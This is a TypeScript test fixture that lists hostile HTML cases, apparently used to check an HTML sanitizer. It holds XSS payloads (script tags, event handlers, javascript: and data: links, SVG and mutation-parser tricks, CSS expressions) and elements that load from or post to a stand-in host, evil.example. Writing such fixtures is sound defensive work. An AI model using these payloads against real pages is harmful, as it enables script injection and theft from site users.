// Hostile HTML: pages and texts that try to run script, load from elsewhere or cover the screen.
// Each case marks `window.__pwned` or calls alert when anything of it runs.

export const EVIL = 'https://evil.example';

/**
 * Pairs of case name and markup. Cases that mark `window.__pwned` and cases that call alert are
 * mixed, so a test has to watch for both; others run nothing and only load from EVIL or restyle
 * the page. The ids `tap` and `js` let a test find an element that acts only when tapped; two
 * cases use `js`, so render one case at a time. The malformed markup must stay character for
 * character, as tidying it changes what the parser builds. For example, in " jav&#x09;ascript:"
 * the entity is a tab, and browsers drop the leading blank and the tab, leaving "javascript:".
 */
export const HOSTILE: [string, string][] = [
  ['a script tag', '<p>hi</p><script>window.__pwned = 1; alert(1)</script>'],
  ['an external script', `<script src="${EVIL}/x.js"></script>`],
  ['an event attribute on an image', '<img src="/nope.png" onerror="window.__pwned = 1">'],
  ['an event attribute on a paragraph', '<p onclick="alert(1)" onmouseover="alert(2)" id="tap">tap</p>'],
  ['a javascript: link', '<a id="js" href="javascript:window.__pwned=1">x</a>'],
  [
    'a javascript: link hidden by blanks and entities',
    '<a id="js" href=" jav&#x09;ascript:window.__pwned=1">x</a>',
  ],
  ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  [
    'a data: image with a script',
    '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+PC9zdmc+">',
  ],
  ['svg with a script', '<svg><script>window.__pwned = 1</script><circle r="3"/></svg>'],
  ['svg with an onload', '<svg onload="window.__pwned = 1"><a xlink:href="javascript:alert(1)">x</a></svg>'],
  ['math with a link', '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>'],
  [
    'a style element with an expression',
    '<style>p{width:expression(alert(1))} body{display:none}</style><p>x</p>',
  ],
  ['a style attribute with an expression', '<p style="width: expression(alert(1)); color: red">x</p>'],
  ['a style attribute with a url', `<p style="background-image: url(${EVIL}/t.png)">x</p>`],
  [
    'a style attribute that covers the screen',
    '<div style="position: fixed; inset: 0; z-index: 9999">x</div>',
  ],
  ['an iframe', `<iframe src="${EVIL}"></iframe>`],
  ['an iframe with srcdoc', '<iframe srcdoc="<script>parent.__pwned = 1</script>"></iframe>'],
  ['a form', `<form action="${EVIL}"><input name="p"><button>go</button></form>`],
  ['an object and an embed', `<object data="${EVIL}/x.swf"></object><embed src="${EVIL}/x.swf">`],
  ['a meta refresh', `<meta http-equiv="refresh" content="0;url=${EVIL}">`],
  ['a base element', `<base href="${EVIL}/">`],
  ['a stylesheet link', `<link rel="stylesheet" href="${EVIL}/x.css">`],
  ['a srcset', `<img src="/a.png" srcset="${EVIL}/x.png 2x">`],
  ['a target and a form action on a link', '<a href="https://ok.example" target="_top" formaction="x">x</a>'],
  [
    'a broken tag that nests a script',
    '<p><img src=x" onerror="window.__pwned=1"></p><scr<script>ipt>alert(1)</script>',
  ],
  ['a template with a script', '<template><script>window.__pwned = 1</script></template>'],
  ['a noscript trick', '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>"></noscript>'],
  ['a mutation trick', '<svg></p><style><a id="</style><img src=1 onerror=window.__pwned=1>">'],
];
